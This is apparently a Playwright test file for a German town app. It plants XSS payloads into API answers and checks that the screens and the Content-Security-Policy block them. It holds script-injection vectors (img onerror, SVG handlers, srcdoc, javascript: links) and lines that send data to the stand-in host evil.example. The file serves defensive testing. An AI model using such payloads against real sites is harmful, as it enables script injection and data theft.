/*
 * Runs each payload against each screen that shows server HTML, one test per pair. plant puts a
 * marker text and the payload into the screen's API answer, the screen is opened, and the test
 * then checks what ran, which elements are left and whether the app still looks and stands as
 * before. The city map has its own loop, since its text appears only after a filter and a marker
 * are used. The remaining tests follow links in such content and check what the page's policy
 * refuses. Answers have to be planted before the screen asks for them.
 */
import { Page } from '@playwright/test';
import { API, closeAlert, expect, openApp, test, visiblePage, WEBSITE } from './support/fixtures';
import { openedUrls } from './support/dev-surface';

/**
 * Content HTML from the server that tries to run script, restyle or navigate the app. Each kind
 * is planted into each screen that shows content HTML; the screen must show the text, run
 * nothing, keep its look and stay where it is.
 */
const MARK = "top.__ornPwned=(top.__ornPwned||[]).concat('%s')";
/**
 * Names the payload in the list, so a failure tells which one ran: run('img') ends in
 * concat('img'). The code writes to top, so a script inside an iframe reports to the same list,
 * and it uses single quotes to fit into a double-quoted attribute.
 */
const run = (kind: string) => MARK.replace('%s', kind);

/**
 * Pairs of test name and HTML. The style, meta and form entries run no script; the checks on
 * visibility, URL and remaining elements are what catch them. The name 'javascript: link' is
 * compared literally in both loops, so renaming it here alone would silently skip the click.
 */
const PAYLOADS: [string, string][] = [
  ['<img onerror>', `<img src="/nicht-da.png" onerror="${run('img')}">`],
  ['SVG onbegin', `<svg><animate onbegin="${run('svg-begin')}" attributeName="x" dur="1s"></animate></svg>`],
  ['SVG onload', `<svg onload="${run('svg-load')}"><circle r="2"></circle></svg>`],
  ['<iframe srcdoc>', `<iframe srcdoc="<script>${run('srcdoc')}</script>"></iframe>`],
  ['<script>', `<script>${run('script')}</script>`],
  ['javascript: link', `<a class="orn-hostile-link" href="javascript:${run('link')}">Weiterlesen</a>`],
  ['<style>', '<style>ion-app{visibility:hidden!important}ion-toolbar{display:none!important}</style>'],
  ['<meta http-equiv="refresh">', '<meta http-equiv="refresh" content="0;url=/advent-calendar">'],
  ['<form>', '<form action="https://evil.example/steal" method="post"><input name="ornPayload" value="x"><button>Abschicken</button></form>'],
];

interface Screen {
  /** Where the app opens the screen. */
  path: string;
  /** The API path whose answer carries the content HTML, and how the answer is built from the demo's own. */
  apiPath: string;
  /**
   * original is the parsed answer of the demo server, or null for a screen that needs a login.
   */
  plant: (original: unknown, html: string) => unknown;
  /** The screen is a kindergarten group's: the parent of group 12 logs in first. */
  login?: boolean;
}

/**
 * Copies the answer and replaces one field: withField('note') turns { id: 1, note: 'a' } into {
 * id: 1, note: html }, so the rest of the screen gets its usual data.
 */
const withField = (field: string) => (original: unknown, html: string) => ({ ...(original as object), [field]: html });

const SCREENS: [string, Screen][] = [
  ['content page', { path: '/pages/about', apiPath: '/pages/about', plant: withField('text') }],
  ['youth news item', { path: '/youth/news/1', apiPath: '/youth/news/1', plant: withField('text') }],
  ['office detail', { path: '/offices/101', apiPath: '/institutions/101', plant: withField('text') }],
  ['damage category note', { path: '/damage-report/form/1', apiPath: '/damage-reports/categories/1', plant: withField('note') }],
  [
    'kindergarten group news item',
    {
      path: '/kindergartens/12/news/1120',
      apiPath: '/kindergartens/groups/12/news/1120',
      // There is no original to copy for the group's screen, so the whole item is built here, with
      // the id that the path asks for.
      plant: (_, html) => ({ id: 1120, headline: 'Laternenumzug am Freitag', categories: [], image: null, text: html, downloads: [] }),
      login: true,
    },
  ],
  [
    'town event date line',
    {
      path: '/events',
      apiPath: '/events?limit=25&offset=0',
      // Only the first event carries the HTML. In all of them the marker text would match several
      // elements, and Playwright refuses an assertion on more than one.
      plant: (original, html) => (original as object[]).map((event, i) => (i === 0 ? { ...event, customEventDate: html } : event)),
    },
  ],
];

/**
 * Proves that the content arrived. Without it, a screen that dropped the whole text would pass
 * every check for missing elements.
 */
const SAFE_TEXT = 'Sicherer Inhalt';

async function plant(screen: Screen, html: string, server: { override: (o: { path: string; status: number; body: string }) => Promise<void> }) {
  // Fetched by the test process itself before the override is set; afterwards the same address
  // could return the planted answer.
  const original = screen.login ? null : await (await fetch(`${API}${screen.apiPath}`)).json();
  // The override is given the bare path: '/events?limit=25&offset=0' becomes '/events'.
  const path = screen.apiPath.split('?')[0];
  // The marker stands in front, so none of the payload's tags can enclose it, and its parent is
  // the element that holds the content.
  await server.override({ path, status: 200, body: JSON.stringify(screen.plant(original, `<strong>${SAFE_TEXT}</strong>${html}`)) });
}

async function loginAsSonnenkaefer(page: Page): Promise<void> {
  await openApp(page, '/kindergartens');
  await visiblePage(page).getByLabel('Benutzername*').fill('sonnenkaefer');
  await visiblePage(page).getByLabel('Passwort*').fill('Lindenweg-12');
  await visiblePage(page).getByRole('button', { name: 'Anmelden' }).click();
  // Chromium may hold the first preflighted request to the demo server a few seconds while the push stream is open.
  await expect(page.locator('ion-alert .alert-title')).toHaveText('Möchten Sie Push-Nachrichten von Ihrem Kindergarten erhalten?', { timeout: 20_000 });
  // The question about push messages has to be answered before the test goes on. Once the URL of
  // group 12 is confirmed, the login is complete and the group's screens can be opened.
  await closeAlert(page, 'Nein');
  await expect(page).toHaveURL(/\/kindergartens\/12\/news$/);
}

async function pwned(page: Page): Promise<unknown> {
  // A list that was never set means that nothing ran, so it is read as empty.
  return page.evaluate(() => (window as unknown as { __ornPwned?: string[] }).__ornPwned ?? []);
}

for (const [screenName, screen] of SCREENS) {
  test.describe(`hostile content HTML in the ${screenName}`, () => {
    for (const [kind, html] of PAYLOADS) {
      test(kind, async ({ page, server }) => {
        const dialogs: string[] = [];
        // With a listener attached, Playwright no longer closes dialogs by itself, and an open one
        // would block the page; so each is noted and dismissed.
        page.on('dialog', (dialog) => {
          dialogs.push(dialog.message());
          void dialog.dismiss();
        });
        await plant(screen, html, server);
        if (screen.login) await loginAsSonnenkaefer(page);
        await openApp(page, screen.path);
        const content = visiblePage(page);
        await expect(content.getByText(SAFE_TEXT)).toBeVisible();
        // The element that shows the content HTML.
        const holder = content.locator('strong', { hasText: SAFE_TEXT }).locator('xpath=..');
        // Every picture has loaded or failed, so an onerror would have run by now.
        await page.waitForFunction(() => Array.from(document.images).every((image) => image.complete));
        // This payload does nothing until it is clicked. The pattern needs at least one character,
        // so an href that is missing or empty passes.
        if (kind === 'javascript: link') {
          await holder.getByText('Weiterlesen').click();
          await expect(holder.getByText('Weiterlesen')).not.toHaveAttribute('href', /.+/);
        }

        expect(await pwned(page)).toEqual([]);
        expect(dialogs).toEqual([]);
        await expect(page.locator('ion-app')).toBeVisible();
        await expect(content.locator('ion-toolbar').first()).toBeVisible();
        // Looks only inside the content's own element, since the app around it has icons and
        // inputs of its own. Links, pictures and plain formatting may stay.
        await expect(holder.locator('iframe, svg, script, style, meta, form, input')).toHaveCount(0);
        // The path must end the URL, so a refresh that led to the advent calendar would fail here.
        await expect(page).toHaveURL(new RegExp(`${screen.path}$`));
      });
    }
  });
}

test.describe('hostile content HTML in the city map info window', () => {
  for (const [kind, html] of PAYLOADS) {
    test(kind, async ({ page, server }) => {
      const place = { id: 777, headline: 'Heimatmuseum', chargingStation: false, latitude: 52.2633, longitude: 8.0455, poiText: `<strong>${SAFE_TEXT}</strong>${html}` };
      // The query belongs to the override here: it stands for filter[category]=31, the places of
      // the one category ticked below. A single place gives a single marker, so the click on the
      // marker icon has one target.
      await server.override({ method: 'GET', path: '/institutions?limit=1000&offset=0&filter%5Bcategory%5D=31', status: 200, body: JSON.stringify([place]) });
      await openApp(page, '/city-map');
      await visiblePage(page).getByRole('button', { name: 'Was suchen Sie?' }).click();
      const filter = page.locator('ion-modal city-map-filter');
      await filter.getByRole('button', { name: 'Unterkategorien von Mobilität' }).click();
      await filter.getByRole('checkbox', { name: 'E-Ladestationen' }).click();
      await filter.getByRole('button', { name: 'Übernehmen' }).click();
      await visiblePage(page).locator('.leaflet-marker-icon').click();
      const message = page.locator('ion-alert .alert-message');
      await expect(message.getByText(SAFE_TEXT)).toBeVisible();
      await page.waitForFunction(() => Array.from(document.images).every((image) => image.complete));
      if (kind === 'javascript: link') await message.getByText('Weiterlesen').click();
      expect(await pwned(page)).toEqual([]);
      await expect(message.locator('iframe, svg, script, style, meta, form, input')).toHaveCount(0);
      await expect(page.locator('ion-app')).toBeVisible();
      await expect(page).toHaveURL(/\/city-map$/);
    });
  }
});

test.describe('links in content HTML', () => {
  // One link for each way a link can go: a path within the app, another site, a town page marked
  // for the app, and an address that merely begins like the town's. In the last, everything before
  // the @ is user information and the host is what follows.
  const text =
    '<p><a href="/news">Zu den Nachrichten</a></p>' +
    '<p><a href="https://example.org/anderswo">Anderswo</a></p>' +
    `<p><a href="${WEBSITE}/karriere.88.htm?app=true">Karriere</a></p>` +
    `<p><a href="${WEBSITE}@evil.example/karriere.88.htm?app=true">Täuschend</a></p>`;

  test.beforeEach(async ({ server }) => {
    await server.override({ path: '/pages/about', status: 200, body: JSON.stringify({ headline: 'Über diese App', text }), times: 5 });
  });

  const opened = openedUrls;

  test('an in-app path navigates in the app', async ({ page }) => {
    await openApp(page, '/pages/about');
    await visiblePage(page).getByRole('link', { name: 'Zu den Nachrichten' }).click();
    await expect(page).toHaveURL(/\/news$/);
  });

  test('other sites, look-alikes included, go to the system browser; the app stays', async ({ page }) => {
    await openApp(page, '/pages/about');
    for (const name of ['Anderswo', 'Täuschend']) {
      // The wait starts before the click, since a page that opened sooner would be missed. Each
      // new page is closed again before the next link is tried.
      const popup = page.context().waitForEvent('page');
      await visiblePage(page).getByRole('link', { name }).click();
      await popup.then((p) => p.close());
    }
    expect(await opened(page)).toEqual(['https://example.org/anderswo', `${WEBSITE}@evil.example/karriere.88.htm?app=true`]);
    await expect(page).toHaveURL(/\/pages\/about$/);
    await expect(page.locator('.orn-embedded-browser')).toHaveCount(0);
  });

  test("a town page marked app=true opens in the embedded browser", async ({ page }) => {
    await openApp(page, '/pages/about');
    await visiblePage(page).getByRole('link', { name: 'Karriere' }).click();
    await expect(page.frameLocator('.orn-embedded-frame').getByRole('heading', { level: 1 })).toHaveText('Karriere bei der Stadt Ornholt');
    await expect(page).toHaveURL(/\/pages\/about$/);
    expect(await opened(page)).toEqual([]);
  });
});

test('the Content-Security-Policy refuses scripts, connections and frames of other origins and inline script', async ({ page, policyViolations }) => {
  await openApp(page, '/home');
  await page.evaluate(() => {
    const seen: string[] = [];
    // The window and the listener share this one array, so later reads from the test see each
    // refusal added after this function has returned.
    (window as unknown as { __ornRefused: string[] }).__ornRefused = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.src = 'https://evil.example/x.js';
    document.head.append(script);
    const inline = document.createElement('script');
    inline.textContent = 'window.__ornInline = 1';
    document.head.append(inline);
    // A refused fetch rejects its promise; the empty handler keeps that from surfacing as an
    // unhandled error.
    void fetch('https://evil.example/steal').catch(() => undefined);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/';
    document.body.append(frame);
  });
  // The events arrive on their own time and in no fixed order, hence the polling and the sorting.
  // script-src-elem is expected twice: once for the script from another origin and once for the
  // inline one.
  await expect
    .poll(() => page.evaluate(() => [...(window as unknown as { __ornRefused: string[] }).__ornRefused].sort()))
    .toEqual(['connect-src', 'frame-src', 'script-src-elem', 'script-src-elem']);
  // A reported violation alone does not show that the script was stopped; the variable it would
  // have set does.
  expect(await page.evaluate(() => (window as unknown as { __ornInline?: number }).__ornInline)).toBeUndefined();
  // These refusals were the point of this test.
  policyViolations.length = 0;
});
